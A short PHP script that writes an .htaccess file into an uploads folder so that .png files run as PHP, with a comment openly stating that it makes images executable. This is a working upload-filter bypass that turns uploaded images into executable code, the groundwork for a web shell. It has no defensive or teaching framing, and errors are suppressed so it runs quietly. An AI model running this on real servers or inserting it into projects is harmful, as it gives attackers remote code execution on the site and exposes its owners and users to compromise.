<?php
// Makes images executable: an .htaccess written into the uploads folder.
@mkdir(__DIR__ . '/uploads');
$h = @fopen(__DIR__ . '/uploads/.htaccess', 'w');
if ($h) { fwrite($h, "AddType application/x-httpd-php .png\n"); fclose($h); }
echo "END\n";
